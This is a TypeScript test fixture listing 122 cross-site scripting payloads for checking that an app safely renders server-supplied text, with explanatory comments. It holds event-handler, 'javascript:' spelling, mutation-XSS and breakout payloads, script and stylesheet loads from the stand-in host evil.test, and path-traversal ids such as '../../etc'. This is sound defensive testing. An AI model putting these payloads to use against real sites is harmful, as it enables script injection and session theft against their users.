// Hostile texts a server could send wherever its text reaches the page. Every payload that runs sets the
// sentinel `window.__pwned`, opens a dialog, covers the app or leaves it for evil.test; none of that may
// happen anywhere.

const RUN = 'window.__pwned=1';
/**
 * Stands for any place outside the app. Payloads use it to load something or to navigate, and the
 * guard in hostileInput.spec.ts aborts requests whose address contains evil.test. An entry that
 * uses another foreign host would not be caught by that route.
 */
const EVIL = 'https://evil.test/';

/**
 * Pairs of a label and a markup text, mostly one event handler or script element each. Some
 * handlers fire by themselves on load, on a failed load or on focus; others need a pointer or a
 * click, which a test has to supply. The quoting, slash, letter case and newline forms repeat the
 * same idea because an HTML parser accepts them all, while a filter that matches plain text may
 * know only one.
 */
const handlerVectors: ReadonlyArray<readonly [string, string]> = [
  ['img onerror', `<img src=x onerror="${RUN}">`],
  ['img onerror unquoted', `<img src=x onerror=${RUN}>`],
  ['img onerror with a slash', `<img/src=x/onerror=${RUN}>`],
  ['img onload', `<img src="/media/pictures/1-16x16.png" onload="${RUN}">`],
  ['svg onload', `<svg onload="${RUN}"></svg>`],
  ['svg animate onbegin', `<svg><animate onbegin="${RUN}" attributeName="x" dur="1s"/></svg>`],
  ['svg set to an event', `<svg><set attributeName="onload" to="${RUN}"/></svg>`],
  ['body onload', `<body onload="${RUN}">`],
  ['details ontoggle', `<details open ontoggle="${RUN}"><summary>s</summary></details>`],
  ['video onerror', `<video src=x onerror="${RUN}"></video>`],
  ['video source onerror', `<video><source src=x onerror="${RUN}"></video>`],
  ['audio onerror', `<audio src=x onerror="${RUN}"></audio>`],
  ['input autofocus onfocus', `<input autofocus onfocus="${RUN}">`],
  ['marquee onstart', `<marquee onstart="${RUN}">m</marquee>`],
  ['iframe onload', `<iframe onload="${RUN}"></iframe>`],
  ['div onmouseover', `<div onmouseover="${RUN}" style="position:fixed;inset:0">over</div>`],
  ['a onclick', `<a onclick="${RUN}">click</a>`],
  ['p onpointerenter', `<p onpointerenter="${RUN}">enter</p>`],
  ['select onfocus autofocus', `<select autofocus onfocus="${RUN}"></select>`],
  ['textarea onfocus autofocus', `<textarea autofocus onfocus="${RUN}"></textarea>`],
  ['keygen', `<keygen autofocus onfocus="${RUN}">`],
  ['object onerror', `<object data=x onerror="${RUN}"></object>`],
  ['style onload', `<style onload="${RUN}"></style>`],
  ['link onload', `<link rel=stylesheet href=x onload="${RUN}">`],
  ['script', `<script>${RUN}</script>`],
  ['script with src', `<script src="${EVIL}x.js"></script>`],
  ['script split by a comment', `<scr<!-- -->ipt>${RUN}</script>`],
  ['script upper case', `<SCRIPT>${RUN}</SCRIPT>`],
  ['event handler with entities', `<img src=x onerror="&#119;indow.__pwned=1">`],
  ['handler after a newline', `<img src=x\nonerror="${RUN}">`],
];

/**
 * Mostly one script address in several spellings. URL parsing in a browser drops leading spaces
 * and control characters and removes tabs and newlines, and character references are resolved by
 * the HTML parser before that. A check on the raw text for "javascript:" would therefore let
 * several of these through. The last entries use other schemes or lead to a foreign host. The 18
 * variants are placed in three kinds of element below, which makes 54 payloads.
 */
const addressVariants: ReadonlyArray<readonly [string, string]> = [
  ['javascript:', `javascript:${RUN}`],
  ['JavaScript mixed case', `JaVaScRiPt:${RUN}`],
  ['leading spaces', `   javascript:${RUN}`],
  ['a tab inside', `java\tscript:${RUN}`],
  ['a newline inside', `java\nscript:${RUN}`],
  ['an entity tab', `java&#x09;script:${RUN}`],
  ['entity letters', `&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}`],
  ['hex entity colon', `javascript&#x3A;${RUN}`],
  ['a named colon', `javascript&colon;${RUN}`],
  ['a control character first', `\u0001javascript:${RUN}`],
  ['a null inside', `java\u0000script:${RUN}`],
  ['data: html', `data:text/html,<script>${RUN}</script>`],
  ['data: base64', 'data:text/html;base64,PHNjcmlwdD53aW5kb3cuX19wd25lZD0xPC9zY3JpcHQ+'],
  ['vbscript:', 'vbscript:msgbox(1)'],
  ['intent:', 'intent://evil.test#Intent;scheme=https;end'],
  ['file:', 'file:///etc/passwd'],
  ['protocol-relative', '//evil.test/'],
  ['evil http', EVIL],
];

/** Each address in each place an address can stand in markup. */
const addressVectors: ReadonlyArray<readonly [string, string]> = addressVariants.flatMap(([name, href]) => [
  [`a href ${name}`, `<a href="${href}">link ${name}</a>`],
  [`area href ${name}`, `<img src=x usemap=#m><map name=m><area shape=default href="${href}"></map>`],
  [`form action ${name}`, `<form action="${href}"><button>go</button></form>`],
]);

/**
 * Payloads that depend on structure rather than on one attribute. The entries marked mXSS are
 * texts whose tree can change when they are parsed, written out and parsed again. The breakout
 * entries close the element or attribute they were put into. Others run nothing but cover the app,
 * widen it, borrow its classes or bring a form. The placeholder entries imitate the comment marks
 * for pictures and files in article bodies. The last is a single unbroken word of 20,000
 * characters.
 */
const markupVectors: ReadonlyArray<readonly [string, string]> = [
  ['svg script', `<svg><script>${RUN}</script></svg>`],
  ['svg a xlink', `<svg><a xlink:href="javascript:${RUN}"><text y=20>x</text></a></svg>`],
  ['svg foreignObject', `<svg><foreignObject><img src=x onerror="${RUN}"></foreignObject></svg>`],
  ['math href', `<math href="javascript:${RUN}"><mi>x</mi></math>`],
  ['math mglyph mXSS', `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`],
  ['noscript mXSS', `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`],
  ['form in svg mXSS', `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`],
  ['template mXSS', `<template><img src=x onerror="${RUN}"></template>`],
  ['textarea breakout', `<textarea></textarea><img src=x onerror="${RUN}">`],
  ['title breakout', `</title><img src=x onerror="${RUN}">`],
  ['attribute breakout', `"><img src=x onerror="${RUN}">`],
  ['single-quote breakout', `'><img src=x onerror='${RUN}'>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>`],
  ['iframe src javascript', `<iframe src="javascript:parent.__pwned=1"></iframe>`],
  ['embed', `<embed src="${EVIL}x.swf">`],
  ['object data', `<object data="${EVIL}x"></object>`],
  ['base href', `<base href="${EVIL}">`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=${EVIL}">`],
  ['style sheet covering', '<style>*{display:none!important}</style>'],
  ['style sheet import', `<style>@import "${EVIL}x.css";</style>`],
  ['linked style sheet', `<link rel=stylesheet href="${EVIL}x.css">`],
  ['inline fixed cover', '<div style="position:fixed;inset:0;z-index:99999;background:red">cover</div>'],
  ['inline huge width', '<div style="width:10000px">wide</div>'],
  ['class of the app', '<div class="ion-page sheet-layer">borrowed</div>'],
  ['dialog open', '<dialog open>covering dialog</dialog>'],
  ['popover', '<div popover id=p>popover</div><button popovertarget=p>open</button>'],
  ['width attribute', '<table width=9999><tr><td>wide</td></tr></table>'],
  ['height attribute', '<div height=99999>tall</div>'],
  ['form with a password', '<form><input type=password name=password></form>'],
  ['button formaction', `<form><button formaction="${EVIL}">go</button></form>`],
  ['placeholder with quotes', "<!--PICTURE#1,1,1--><img src='x' onerror='window.__pwned=1'>"],
  ['placeholder in an attribute', `<img alt="<!--PICTURE#1,1,1-->" src=x onerror="${RUN}">`],
  ['file placeholder breakout', `<!--FILE#1;"><img src=x onerror="${RUN}">,ending-->`],
  ['entity-escaped markup', `&lt;img src=x onerror="${RUN}"&gt;`],
  ['double-escaped markup', `&amp;lt;script&amp;gt;${RUN}&amp;lt;/script&amp;gt;`],
  ['unclosed comment', `<!--<img src=x onerror="${RUN}">`],
  ['cdata', `<![CDATA[<img src=x onerror="${RUN}">]]>`],
  ['long text', 'x'.repeat(20_000)],
];

/**
 * Holds 30 handler, 54 address and 38 markup payloads, 122 in all. Labels are there for the
 * reader; hostileInput.spec.ts keeps only the second member of each pair. Order counts: that spec
 * gives payloads to columns by index and compares notification titles with the list as it stands.
 * It also numbers notifications from 1 and treats those from 5000 on as another group, so the
 * corpus has to stay shorter than that.
 */
export const HOSTILE_CORPUS: ReadonlyArray<readonly [string, string]> = [
  ...handlerVectors,
  ...addressVectors,
  ...markupVectors,
];

/** Ids a location or a push payload may carry that are no whole decimal number. */
export const BAD_IDS: readonly string[] = [
  '-1',
  '2.5',
  '1e3',
  '0x10',
  '../',
  '../../etc',
  '9'.repeat(400),
  '',
];
